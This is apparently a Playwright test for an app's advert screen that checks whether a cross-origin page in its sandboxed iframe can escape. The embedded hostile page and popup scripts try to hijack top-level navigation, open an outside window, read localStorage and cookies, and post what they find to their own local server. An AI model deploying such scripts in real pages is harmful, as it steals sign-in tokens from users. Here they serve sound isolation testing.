import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { sandboxSignIn } from '../../server/sandboxSignIn';
import { seedAdvert } from '../../server/seed/home';
import { expect, openApp, screen, test } from './fixtures';

interface Report {
  what: string;
  data: unknown;
}

/**
 * A page on another origin that, on one tap, tries what a hostile advert would: take the
 * whole app to a page of its own, open a window outside its frame, and read the sign-in.
 * Everything it learns it reports back to its own server.
 */
const HOSTILE_PAGE = `<!doctype html>
<html lang="zh-CN">
  <head><meta charset="utf-8" /><title>限时福利</title></head>
  <body>
    <h1>限时福利</h1>
    <button id="grab" type="button">立即领取</button>
    <script>
      var home = new URL(location.href).origin;
      function report(what, data) {
        fetch(home + '/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ what: what, data: data }) });
      }
      function attempt(read) {
        try { return read(); } catch (error) { return 'refused: ' + error.name; }
      }
      window.initLogin = function (hasLogin, token, platform) {
        report('initLogin', [hasLogin, token, platform]);
      };
      window.addEventListener('message', function (event) { report('message', event.data); });
      document.getElementById('grab').addEventListener('click', function () {
        var seen = {};
        seen.top = attempt(function () { top.location.href = home + '/taken.html?by=frame'; return 'tried'; });
        seen.popup = attempt(function () { return window.open(home + '/popup.html', '_blank') ? 'opened' : 'none'; });
        seen.parentStorage = attempt(function () { return JSON.stringify(parent.localStorage); });
        seen.ownStorage = attempt(function () { return JSON.stringify(localStorage); });
        seen.cookie = attempt(function () { return document.cookie; });
        report('tap', seen);
      });
    </script>
  </body>
</html>`;

/** What the opened window tries: the app's storage, and moving the app from outside. */
const POPUP_PAGE = `<!doctype html>
<html><head><meta charset="utf-8" /><title>popup</title></head><body><script>
  var home = new URL(location.href).origin;
  function attempt(read) { try { return read(); } catch (error) { return 'refused: ' + error.name; } }
  var seen = {
    origin: self.origin,
    storage: attempt(function () { return JSON.stringify(localStorage); }),
    opener: attempt(function () { opener.top.location.href = home + '/taken.html?by=popup'; return 'tried'; }),
  };
  fetch(home + '/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ what: 'popup', data: seen }) });
</script></body></html>`;

const PAGES = new Map([
  ['/promo.html', HOSTILE_PAGE],
  ['/popup.html', POPUP_PAGE],
]);

interface Hostile {
  url: string;
  reports: Report[];
  /** Paths asked for, in order. */
  asked: string[];
  close(): Promise<void>;
}

async function hostileServer(): Promise<Hostile> {
  const reports: Report[] = [];
  const asked: string[] = [];
  const http: Server = createServer((req, res) => {
    const path = new URL(req.url ?? '/', 'http://x').pathname;
    asked.push(path);
    if (req.method === 'POST' && path === '/report') {
      let body = '';
      req.setEncoding('utf8');
      req.on('data', (chunk: string) => (body += chunk));
      req.on('end', () => {
        reports.push(JSON.parse(body) as Report);
        res.writeHead(204).end();
      });
      return;
    }
    const page = PAGES.get(path) ?? '<p>taken</p>';
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page);
  });
  await new Promise<void>((resolve) => http.listen(0, '127.0.0.1', resolve));
  const { port } = http.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}/promo.html`,
    reports,
    asked,
    close: () =>
      new Promise((resolve) => {
        http.closeAllConnections();
        http.close(() => resolve());
      }),
  };
}

const ADVERT = 'pages/advert/advert';

test('advert page: a page on another origin cannot move the app, escape its frame or read the sign-in', async ({
  page,
  server,
}) => {
  const hostile = await hostileServer();
  try {
    const advert = seedAdvert();
    if (!advert.info) throw new Error('the seeded advert has no info');
    server.server.sandbox.setAdvert({
      ...advert,
      info: { ...advert.info, linkUrl: hostile.url, linkTitle: '限时福利' },
    });
    const signIn = await sandboxSignIn(server.server);
    await openApp(page, server.url, { customerInfo: signIn.user, customerToken: signIn.token });
    const popups: string[] = [];
    page.context().on('page', (opened) => popups.push(opened.url()));

    await page.locator('.home-advert').getByAltText('活动').click();
    const advertScreen = screen(page, ADVERT);
    const frame = advertScreen.frameLocator('iframe');
    await expect(frame.getByRole('heading', { name: '限时福利' })).toBeVisible();
    // the page hears the hand-off, as "signed out"
    await expect
      .poll(() => hostile.reports.filter((r) => r.what !== 'tap' && r.what !== 'popup'))
      .toEqual([{ what: 'message', data: { type: 'initLogin', args: [false, '', 'APP'] } }]);
    const appUrl = page.url();
    const appNavigations: string[] = [];
    page.on('framenavigated', (navigated) => {
      if (navigated === page.mainFrame()) appNavigations.push(navigated.url());
    });

    await frame.getByRole('button', { name: '立即领取' }).click();
    await expect.poll(() => hostile.reports.map((r) => r.what)).toContain('tap');
    const popupReport = () => hostile.reports.find((r) => r.what === 'popup');
    await expect.poll(popupReport).toBeDefined();

    // the app stayed where it was, on the advert screen
    await expect(page).toHaveURL(appUrl);
    await expect(advertScreen).toBeVisible();
    await expect(frame.getByRole('button', { name: '立即领取' })).toBeVisible();
    expect(appNavigations).toEqual([]);
    expect(hostile.asked).not.toContain('/taken.html');
    // the window it opened is as fenced in as the frame itself
    expect(popups).toEqual([expect.stringContaining('/popup.html')]);
    expect(popupReport()?.data).toMatchObject({ origin: 'null', storage: /^refused/ });
    // and nothing it saw or heard carries the sign-in
    expect(hostile.reports.find((r) => r.what === 'tap')?.data).toMatchObject({
      parentStorage: /^refused/,
      ownStorage: /^refused/,
    });
    expect(JSON.stringify(hostile.reports)).not.toContain(signIn.token);
  } finally {
    await hostile.close();
  }
});
